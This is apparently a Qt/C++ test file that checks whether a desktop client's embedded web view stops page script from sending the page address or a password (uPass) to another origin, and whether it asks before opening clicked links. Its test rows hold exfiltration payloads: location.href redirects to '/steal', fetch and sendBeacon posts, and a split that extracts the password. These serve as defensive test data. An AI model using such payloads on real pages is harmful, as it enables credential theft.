// The web view stays on the page server: what page script and links can
// reach on another origin (here the same address on another port), driven
// through the client's own page against two local servers.
#include "FakeServer.h"
#include "TestSupport.h"
#include "WebTestMain.h"
#include "app/CurrentUser.h"
#include "web/CHtmlDlgWnd.h"
#include "web/WebModule.h"

#include <json/value.h>

#include <QDesktopServices>
#include <QSignalSpy>
#include <QWebEngineView>

#include <memory>

namespace {

// Upper bound, in milliseconds, for every wait in this file: the first page load, the /done or
// refused signal, the script reply, the click and the other server's request list.
constexpr int kLoadTimeoutMs = 20000;
// Same host as the page server but a different port, so to the page it is another origin.
constexpr int kOtherPort = 8089;
const std::string kMapPath = "/dozuvozedu/trackweb/jsp/AutomaticLogin.jsp";
const char kPassword[] = "s3cretPw";

// The password goes into the login reply, so that, as scriptGoesNowhere checks, the page address
// ends up carrying it as uPass=.
CurrentUser makeUser(const std::string &password = kPassword)
{
    CurrentUser user;
    user.SetServer(QString::fromStdString(FakeServer::defaultHost()));
    Json::Value reply(Json::objectValue);
    reply["name"] = "测试";
    reply["power"] = 1;
    reply["poName"] = "科员";
    reply["flows"] = "科长_调度";
    reply["superUser"] = "alice_" + password;
    user.FillFromLogin(reply);
    return user;
}

QString otherOrigin()
{
    return QStringLiteral("http://%1:%2")
        .arg(QString::fromStdString(FakeServer::defaultHost()))
        .arg(kOtherPort);
}

// Lists each request as "METHOD /path", e.g. "GET /tile.png", in the form the expected lists of
// scriptGoesNowhere_data use; /favicon.ico is skipped because the browser may ask for it without
// any page script doing so.
QStringList paths(const FakeServer &server)
{
    QStringList out;
    for (const auto &r : server.requests())
        if (r.path != "/favicon.ico")
            out << QString::fromStdString(r.method + " " + r.path);
    return out;
}

// Matches only an exact path, unlike the prefix match openPage uses for the map page.
bool sawPath(const FakeServer &server, const std::string &path)
{
    for (const auto &r : server.requests())
        if (r.path == path)
            return true;
    return false;
}

} // namespace

// Stands in for the system browser.
class SystemBrowser : public QObject {
    Q_OBJECT
public:
    // Every URL handed to the system browser, in order; init clears it for each test function
    // because this object lives across them.
    QList<QUrl> opened;
public slots:
    void open(const QUrl &url) { opened << url; }
};

class TestWebGuard : public QObject {
    Q_OBJECT

private slots:
    void init();
    void cleanup();

    void scriptGoesNowhere_data();
    void scriptGoesNowhere();
    void userClickedLink_data();
    void userClickedLink();

private:
    // Shows the map page with body as the platform's page; false when it did
    // not load.
    bool openPage(const QString &body, const std::string &password = kPassword);

    // m_pages serves the platform's page and collects the /done and /clicked markers; m_other is
    // the other origin, which must stay unreached except in rows that expect a request.
    std::unique_ptr<FakeServer> m_pages;
    std::unique_ptr<FakeServer> m_other;
    std::unique_ptr<QWidget> m_widget;
    // Records every loadFinished of the view since openPage; a false argument marks a load ended
    // by a refused navigation.
    std::unique_ptr<QSignalSpy> m_loads;
    // Points into m_widget and is not owned; cleanup nulls it when the widget goes.
    CHtmlDlgWnd *m_page = nullptr;
    SystemBrowser m_browser;
    // Replaced in openPage by a user carrying that row's password, before the page is created.
    CurrentUser m_user = makeUser();
};

void TestWebGuard::init()
{
    m_pages = std::make_unique<FakeServer>();
    m_other = std::make_unique<FakeServer>(FakeServer::defaultHost(), kOtherPort);
    QVERIFY(m_pages->start());
    QVERIFY(m_other->start());
    m_browser.opened.clear();
    // Routes http and https URLs given to QDesktopServices to m_browser.open, so every outside
    // open is recorded rather than shown.
    for (const QString &scheme : {QStringLiteral("http"), QStringLiteral("https")})
        QDesktopServices::setUrlHandler(scheme, &m_browser, "open");
}

void TestWebGuard::cleanup()
{
    // The spy goes first, as it watches a view the widget owns; the page then goes before the
    // servers it loads from.
    m_loads.reset();
    m_widget.reset();
    m_page = nullptr;
    m_pages.reset();
    m_other.reset();
    for (const QString &scheme : {QStringLiteral("http"), QStringLiteral("https")})
        QDesktopServices::unsetUrlHandler(scheme);
}

bool TestWebGuard::openPage(const QString &body, const std::string &password)
{
    m_user = makeUser(password);
    const std::string html = body.toStdString();
    // html is captured by copy because the handler outlives this call. Any path starting with
    // kMapPath gets the page, so a query after it still matches; /second serves userClickedLink's
    // own-server row. Other paths get an empty 204, so /done and /clicked are logged without
    // changing the page.
    m_pages->setHandler([html](const FakeServer::Request &r) {
        FakeServer::Reply reply;
        if (r.path.rfind(kMapPath, 0) == 0 || r.path == "/second")
            reply.body = html;
        else
            reply.status = r.path == "/favicon.ico" ? 404 : 204;
        return reply;
    });
    // If the created widget is not a CHtmlDlgWnd the cast yields null and openPage fails.
    m_widget.reset(web::CreatePage(HtmlKind::Map, m_user, nullptr));
    m_page = qobject_cast<CHtmlDlgWnd *>(m_widget.get());
    if (!m_page)
        return false;
    m_widget->resize(800, 600);
    // The spy exists before show so the first loadFinished cannot be missed; the wait below
    // accepts a load of any outcome and the return decides.
    m_loads = std::make_unique<QSignalSpy>(m_page->view(), &QWebEngineView::loadFinished);
    m_widget->show();
    if (!QTest::qWaitFor([&] { return !m_loads->isEmpty(); }, kLoadTimeoutMs))
        return false;
    // A refused navigation ends a load as failed; the page itself stays.
    return !m_page->isOffline() && m_page->view()->url().path() == QString::fromStdString(kMapPath);
}

void TestWebGuard::scriptGoesNowhere_data()
{
    // Row bodies run after a script that defines OTHER as otherOrigin(); the form, frame and link
    // rows write the origin into the HTML instead. An empty password column means kPassword.
    QTest::addColumn<QString>("body");
    QTest::addColumn<QStringList>("reachesOther");
    QTest::addColumn<QString>("password");

    QTest::newRow("sets location with the address")
        << "<script>location.href = OTHER + '/steal?' + encodeURIComponent(location.href);</script>"
        << QStringList() << QString();
    QTest::newRow("sets location") << "<script>location.assign(OTHER + '/plain');</script>" << QStringList()
                                   << QString();
    QTest::newRow("opens a window") << "<script>window.open(OTHER + '/window?' + location.search);</script>"
                                    << QStringList() << QString();
    QTest::newRow("posts a form") << "<form method='post' action='" + otherOrigin() +
            "/form' enctype='text/plain'><input name='a' value='b'></form>"
            "<script>document.forms[0].submit();</script>"
                                  << QStringList() << QString();
    QTest::newRow("fetch") << "<script>fetch(OTHER + '/fetch', {method: 'POST', mode: 'no-cors', body: "
                              "location.href}).catch(function () {});</script>"
                           << QStringList() << QString();
    QTest::newRow("beacon") << "<script>navigator.sendBeacon(OTHER + '/beacon', location.href);</script>"
                            << QStringList() << QString();
    QTest::newRow("frame") << "<iframe src='" + otherOrigin() + "/frame'></iframe>" << QStringList()
                           << QString();
    QTest::newRow("clicks a link") << "<a id='out' href='" + otherOrigin() +
            "/link'>x</a><script>document.getElementById('out').click();</script>"
                                   << QStringList() << QString();
    QTest::newRow("picture with the address") << "<script>new Image().src = OTHER + '/pic.png' + "
                                                 "location.search;</script>"
                                              << QStringList() << QString();
    // Pictures of other servers (map tiles) still load, without the address
    // as referrer; this row also shows the other server would be seen.
    QTest::newRow("picture, address as referrer")
        << "<img referrerpolicy='unsafe-url' src='" + otherOrigin() + "/tile.png'>"
        << QStringList {QStringLiteral("GET /tile.png")} << QString();
    // A short password blocks only where it stands as a word of its own.
    QTest::newRow("short password, inside a word")
        << "<img src='" + otherOrigin() + "/tile-a123b.png'>"
        << QStringList {QStringLiteral("GET /tile-a123b.png")} << QStringLiteral("123");
    // Splits location.search at uPass= and then at the next &, so a search holding uPass=123 sends
    // p=123; unlike the row above, nothing may reach the other server.
    QTest::newRow("short password, sent") << "<script>new Image().src = OTHER + '/pic.png?p=' + "
                                             "location.search.split('uPass=')[1].split('&')[0];</script>"
                                          << QStringList() << QStringLiteral("123");
}

void TestWebGuard::scriptGoesNowhere()
{
    QFETCH(QString, body);
    QFETCH(QStringList, reachesOther);
    QFETCH(QString, password);
    // The same secret is given to openPage and then searched for in every request head the other
    // server got.
    const std::string secret = password.isEmpty() ? std::string(kPassword) : password.toStdString();

    MessageRecorder boxes;
    // Once the attempt has run, the page asks its own server for /done, or
    // the refused navigation ends its load as failed.
    const QString page = "<html><body><script>var OTHER = '" + otherOrigin() + "';</script>" + body +
        "<script>setTimeout(function () { new Image().src = '/done'; }, 0);</script></body></html>";
    QVERIFY(openPage(page, secret));
    const QUrl address = m_page->view()->url();
    QVERIFY(address.toString().contains(QString::fromStdString("uPass=" + secret)));
    // True once any recorded load finished with false, which is how a refused navigation shows.
    const auto refused = [this] {
        for (const auto &args : std::as_const(*m_loads))
            if (!args.first().toBool())
                return true;
        return false;
    };
    // Either signal shows the attempt has run, so the other server's requests can be judged
    // afterwards.
    QTRY_VERIFY_WITH_TIMEOUT(sawPath(*m_pages, "/done") || refused(), kLoadTimeoutMs);
    // And the page still answers.
    bool answered = false;
    // The callback fires only if the page still runs script after a blocked attempt.
    m_page->view()->page()->runJavaScript(QStringLiteral("1"), [&](const QVariant &) { answered = true; });
    QTRY_VERIFY_WITH_TIMEOUT(answered, kLoadTimeoutMs);

    // Retries until the list matches, so an expected tile request may arrive late.
    QTRY_COMPARE_WITH_TIMEOUT(paths(*m_other), reachesOther, kLoadTimeoutMs);
    for (const auto &r : m_other->requests()) {
        // "=" before the secret catches values such as p=123 or uPass=s3cretPw, while "tile-a123b"
        // has no "=" before 123 and passes.
        QVERIFY2(r.head.find("=" + secret) == std::string::npos, r.head.c_str());
        QVERIFY2(r.head.find("uName") == std::string::npos, r.head.c_str());
    }
    // An unchanged address shows no navigation left the map page.
    QCOMPARE(m_page->view()->url(), address);
    QCOMPARE(boxes.texts(), QStringList());
    QCOMPARE(m_browser.opened, QList<QUrl>());
}

void TestWebGuard::userClickedLink_data()
{
    QTest::addColumn<QString>("href"); // script text
    QTest::addColumn<bool>("newWindow");
    QTest::addColumn<bool>("agree");
    QTest::addColumn<bool>("asked");
    QTest::addColumn<QString>("opened"); // in the system browser

    // href is script evaluated in the page, not a URL; asked says whether a confirmation box must
    // appear, and opened is what the system browser must get, empty for nothing.
    const QString info = otherOrigin() + "/info?x=1";
    QTest::newRow("declined") << "OTHER + '/info?x=1'" << false << false << true << QString();
    QTest::newRow("agreed") << "OTHER + '/info?x=1'" << false << true << true << info;
    QTest::newRow("new window, agreed") << "OTHER + '/info?x=1'" << true << true << true << info;
    // These two rows agree, yet expect neither a question nor an open, since the link would carry
    // the page address or the password.
    QTest::newRow("carries the address")
        << "OTHER + '/info?from=' + encodeURIComponent(location.href)" << false << true << false << QString();
    QTest::newRow("carries the password")
        << "OTHER + '/info?p=' + location.search.split('uPass=')[1]" << true << true << false << QString();
    QTest::newRow("own server") << "'/second'" << false << true << false << QString();
}

// Only the user's own click can take a link out, and only to the system
// browser after asking; never with the page's address.
void TestWebGuard::userClickedLink()
{
    QFETCH(QString, href);
    QFETCH(bool, newWindow);
    QFETCH(bool, agree);
    QFETCH(bool, asked);
    QFETCH(QString, opened);

    MessageRecorder boxes;
    boxes.answer(agree ? MessageBox::Answer::Yes : MessageBox::Answer::No);
    // The link is fixed over the top-left 400x300, so the click at (100,100) lands on it whatever
    // the layout; its onclick asks the own server for /clicked, showing the page took the click.
    const QString page = "<html><body style='margin:0'><script>var OTHER = '" + otherOrigin() +
        "';</script><a id='out' style='display:block;position:fixed;left:0;top:0;width:400px;height:300px'" +
        (newWindow ? " target='_blank'" : "") +
        " onclick=\"new Image().src = '/clicked'\">go</a><script>document.getElementById('out').href = " +
        href + ";</script></body></html>";
    QVERIFY(openPage(page));
    const QUrl address = m_page->view()->url();
    // Made after the first load, so it counts only loads caused by the click.
    QSignalSpy loaded(m_page->view(), &QWebEngineView::loadFinished);
    // The view takes input through its focus proxy, so the mouse event goes there rather than to
    // the view.
    QWidget *surface = m_page->view()->focusProxy();
    QVERIFY(surface);
    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(100, 100));
    QTRY_VERIFY_WITH_TIMEOUT(sawPath(*m_pages, "/clicked"), kLoadTimeoutMs);

    if (href == QLatin1String("'/second'")) {
        QTRY_COMPARE_WITH_TIMEOUT(loaded.size(), 1, kLoadTimeoutMs);
        QCOMPARE(m_page->view()->url().path(), QStringLiteral("/second"));
    } else if (asked) {
        QTRY_COMPARE_WITH_TIMEOUT(boxes.texts().size(), 1, kLoadTimeoutMs);
        // The box must name the link's target; in the declined row opened is empty, so the info
        // URL is expected instead.
        QVERIFY(boxes.last().contains(opened.isEmpty() ? otherOrigin() + "/info?x=1" : opened));
        QCOMPARE(m_page->view()->url(), address);
    }
    if (!asked)
        QCOMPARE(boxes.texts(), QStringList());
    QCOMPARE(m_browser.opened, opened.isEmpty() ? QList<QUrl>() : QList<QUrl> {QUrl(opened)});
    // Even agreed rows leave the other server untouched, since an agreed link goes only to the
    // recorded system browser.
    QCOMPARE(paths(*m_other), QStringList());
}

AUTOPOOL_WEB_TEST_MAIN(TestWebGuard)
#include "tst_webguard.moc"
